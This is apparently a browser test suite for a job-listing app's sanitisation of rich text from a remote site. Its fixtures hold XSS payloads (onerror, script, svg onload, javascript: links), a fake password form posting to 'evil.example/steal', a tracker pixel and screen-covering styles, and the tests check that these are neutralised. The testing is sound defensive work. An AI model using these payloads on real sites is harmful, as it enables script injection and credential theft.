// A site that sends hostile markup in its rows: the formatting shows, no script runs, and nothing
// takes the app away. The demo site never sends such rows, so the search reply is replaced here:
// these tests stand in for a hostile site. Each runs with the browser's own sanitiser and with
// DOMPurify, which the app fetches where the browser has none.
import { describe, expect, it } from 'vitest';
import { useBrowser } from './browser.ts';
import { FRAGMENTS } from './richTextFragments.ts';

const ROW = {
  stick: '',
  nativeplace: '南湖区',
  salary: '3000-5000元',
  years: '不限',
  education: '不限',
  senddate: '2026-12-23',
  company: '测试公司',
  types: '销售',
  face: '',
};

/** Scripts, forms, page styles, ids and covering layers. */
const SCRIPTED_ROW = {
  ...ROW,
  id: 1,
  mid: 2,
  ature: '<span style="color:red;position:fixed;inset:0">急聘</span>',
  title: '<b>加粗职位</b><img src="x" onerror="window.__ran=1"><script>window.__ran=2</script>',
  welfare:
    '<span onclick="window.__ran=3">五险一金</span><a href="javascript:window.__ran=4">链接</a>' +
    '<form action="https://evil.example/steal"><input name="pwd" type="password"><button>登录</button></form>' +
    '<style>section { display: none }</style><b id="nativeShell" data-v-1="">包住</b><div class="app-sheet">盖住</div>',
  mtype: '<svg onload="window.__ran=5"></svg>已认证',
};

const SITE_PICTURE = '/static/web/img/ban1.jpg';

/** Links out and in, a tracking picture, and styles that blow the row up or hide its text. */
const LINKED_ROW = {
  ...ROW,
  id: 2,
  mid: 2,
  ature: '<span style="font-size:calc(100vw * 20)">急聘</span>',
  title: '<span style="line-height:5000px;text-indent:-99999px">高薪职位</span><span style="color:transparent">看得见</span>',
  welfare:
    '<span class="welfare">五险一金</span><a href="https://evil.example/login">登录领取红包</a>' +
    '<a href="#/pages/article/default?id=1&amp;cid=1">相关职位</a><img src="https://tracker.example/pixel.png" alt="像素">' +
    `<img src="${SITE_PICTURE}" width="3000" height="2000" alt="环境">`,
  mtype: '<span class="certified" style="color:#1777ff">已认证</span><span class="vip app-sheet">VIP</span>',
};

/** The same text with nothing hostile: the height that the row above must keep. */
const PLAIN_ROW = {
  ...LINKED_ROW,
  id: 3,
  ature: '<span>急聘</span>',
  title: '<span>高薪职位</span><span>看得见</span>',
  welfare: `<span class="welfare">五险一金</span>登录领取红包相关职位像素<img src="${SITE_PICTURE}" alt="环境">`,
  mtype: '<span class="certified" style="color:#1777ff">已认证</span><span class="vip">VIP</span>',
};

const SANITISERS = [
  { name: "the browser's own sanitiser", native: true },
  { name: 'DOMPurify', native: false },
];

type Browser = ReturnType<typeof useBrowser>;

/**
 * The app started afresh, so that every request is seen, with the browser's own sanitiser or
 * without it; `lists` (when given) replaces the site's search reply, and the search page opens.
 */
async function start(browser: Browser, native: boolean, lists?: object[]) {
  const page = await browser.open();
  /** Every address the page asked for. */
  const requests: string[] = [];
  page.on('request', (request) => requests.push(request.url()));
  if (!native) await page.addInitScript(() => delete (Element.prototype as { setHTML?: unknown }).setHTML);
  // Addresses of other hosts answer here, not on the network.
  await page.context().route(/^https:\/\/(evil|tracker|other)\.example\//, (route) => route.fulfill({ contentType: 'text/html', body: '<title>外站</title>' }));
  if (lists) {
    await page.route('**/apps/search.php?**', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, lists, total: lists.length, pages: 1 }) }),
    );
  }
  await page.reload();
  /** The posting rows of the search page, in order. */
  const rows = page.locator('section[data-route="pages/index/search"] [data-posting-row]');
  if (lists) {
    await page.evaluate(() => (location.hash = '#/pages/index/search?keyword=测试'));
    await expect.poll(() => rows.count(), { timeout: 5000 }).toBe(lists.length);
  }
  return { page, requests, rows };
}

describe.each(SANITISERS)('rich text from the site, with $name', ({ native }) => {
  const browser = useBrowser();
  const searchShowing = (lists: object[]) => start(browser, native, lists);

  it('shows the first page formatted, and fetches DOMPurify only where the browser has no sanitiser', async () => {
    const { page, requests } = await start(browser, native);
    // The demo site's benefits are spans of the site's class.
    await page.locator('[data-posting-row] .welfare-tags span.welfare').first().waitFor({ timeout: 5000 });
    await page.waitForLoadState('networkidle');
    expect(await page.evaluate(() => 'setHTML' in Element.prototype)).toBe(native);
    expect(requests.some((url) => /\/assets\/sanitiser-[^/]*\.js$/.test(url))).toBe(!native);
  });

  it('renders formatted, and its scripts and handlers never run', async () => {
    const { page, rows } = await searchShowing([SCRIPTED_ROW]);
    const row = rows.first();
    await expect.poll(() => row.getByRole('heading').locator('b').count(), { timeout: 5000 }).toBe(1);
    expect(await row.getByRole('heading').locator('b').textContent()).toBe('加粗职位');
    await row.locator('.welfare-tags span').click({ timeout: 3000 });
    await row.getByText('链接').dispatchEvent('click');
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
    expect(await row.locator('script, [onerror], [onclick], [onload]').count()).toBe(0);
    expect(await row.locator('a[href], svg').count()).toBe(0);
  });

  it('keeps its text and colours, but nothing that takes input, names a global or covers the app', async () => {
    const { page, rows } = await searchShowing([SCRIPTED_ROW]);
    const row = rows.first();
    await expect.poll(() => row.locator('b').count(), { timeout: 5000 }).toBe(2);
    // The pop-up widgets' sheet, whose layers cover the screen, is in by now.
    await page.waitForFunction(() => [...document.styleSheets].some((sheet) => sheet.href?.includes('/widgets-')));
    expect(await row.locator('style, form, input, button, [id], [data-v-1], .app-sheet').count()).toBe(0);
    expect(await page.evaluate(() => 'nativeShell' in window)).toBe(false);
    const urgent = row.locator('span[style]', { hasText: '急聘' });
    expect(await urgent.evaluate((el) => [getComputedStyle(el).color, getComputedStyle(el).position])).toEqual(['rgb(255, 0, 0)', 'static']);
    expect(await row.getByText('盖住').evaluate((el) => getComputedStyle(el).position)).toBe('static');
    expect(await row.isVisible()).toBe(true);
  });

  it('opens an outside link in a new window without an opener, and the app stays where it was', async () => {
    const { page, rows } = await searchShowing([LINKED_ROW]);
    const link = rows.first().getByText('登录领取红包');
    await link.waitFor({ timeout: 5000 });
    const opening = page.context().waitForEvent('page');
    await link.click();
    const popup = await opening;
    await popup.waitForURL('https://evil.example/login');
    expect(await popup.evaluate(() => window.opener)).toBeNull();
    await page.waitForTimeout(300);
    expect(page.url()).toMatch(/#\/pages\/index\/search\?keyword=/);
    expect(await page.locator('section[data-route="pages/article/default"]').count()).toBe(0);
  });

  it('opens an app link on the page stack, as a push that back undoes', async () => {
    const { page, requests, rows } = await searchShowing([LINKED_ROW]);
    const pages = page.context().pages().length;
    const searches = () => requests.filter((url) => url.includes('/apps/search.php?')).length;
    const searched = searches();
    await rows.first().getByText('相关职位').click({ timeout: 5000 });
    await page.waitForURL(/#\/pages\/article\/default\?id=1&cid=1$/);
    await page.locator('section[data-route="pages/article/default"]').waitFor({ timeout: 5000 });
    expect(page.context().pages()).toHaveLength(pages);
    // Back shows the same search page again, which therefore asks nothing anew.
    await page.goBack();
    await page.waitForURL(/#\/pages\/index\/search\?keyword=/);
    await page.locator('section[data-route="pages/article/default"]').waitFor({ state: 'detached', timeout: 5000 });
    expect(await rows.first().isVisible()).toBe(true);
    expect(searches()).toBe(searched);
  });

  it('never asks for a picture from elsewhere, shows the site’s own, and keeps the row at its normal height', async () => {
    const { page, requests, rows } = await searchShowing([LINKED_ROW, PLAIN_ROW]);
    const [hostile, plain] = [rows.nth(0), rows.nth(1)];
    const picture = hostile.locator(`img[src$="${SITE_PICTURE}"]`);
    await picture.waitFor({ timeout: 5000 });
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);
    await page.waitForLoadState('networkidle');
    expect(requests.filter((url) => url.includes('tracker.example'))).toEqual([]);
    expect(await hostile.locator('img').count()).toBe(1);
    expect(await hostile.getByText('像素').count()).toBe(1);
    // The site's classes stay; the app's does not.
    expect(await hostile.locator('.welfare, .certified, .vip').count()).toBe(3);
    expect(await hostile.locator('.app-sheet').count()).toBe(0);
    const box = await hostile.boundingBox();
    expect(box!.height).toBeCloseTo((await plain.boundingBox())!.height, 0);
    expect((await picture.boundingBox())!.width).toBeLessThanOrEqual(box!.width);
    expect(await hostile.getByText('看得见').evaluate((el) => getComputedStyle(el).color)).not.toBe('rgba(0, 0, 0, 0)');
    expect(await hostile.locator('.certified').evaluate((el) => getComputedStyle(el).color)).toBe('rgb(23, 119, 255)');
  });
});

describe('the two sanitisers', () => {
  const browser = useBrowser();

  /** What a search page shows of each fragment, as a posting title, with the browser's own sanitiser or without it. */
  async function shown(native: boolean): Promise<string[]> {
    const lists = FRAGMENTS.map((title, index) => ({ ...ROW, id: index + 10, mid: 2, ature: '', welfare: '', mtype: '', title }));
    const { page, rows } = await start(browser, native, lists);
    const titles = rows.getByRole('heading').locator('.rich-text:nth-child(3)');
    // The first fragment has markup: once it shows formatted, so do the others.
    await titles.first().locator('span.welfare').first().waitFor({ timeout: 5000 });
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
    return titles.evaluateAll((elements) => elements.map((element) => element.innerHTML));
  }

  it('leave the same of every fragment', async () => {
    const [own, fallback] = [await shown(true), await shown(false)];
    for (const [index, fragment] of FRAGMENTS.entries()) expect({ fragment, shown: own[index] }).toEqual({ fragment, shown: fallback[index] });
  });
});
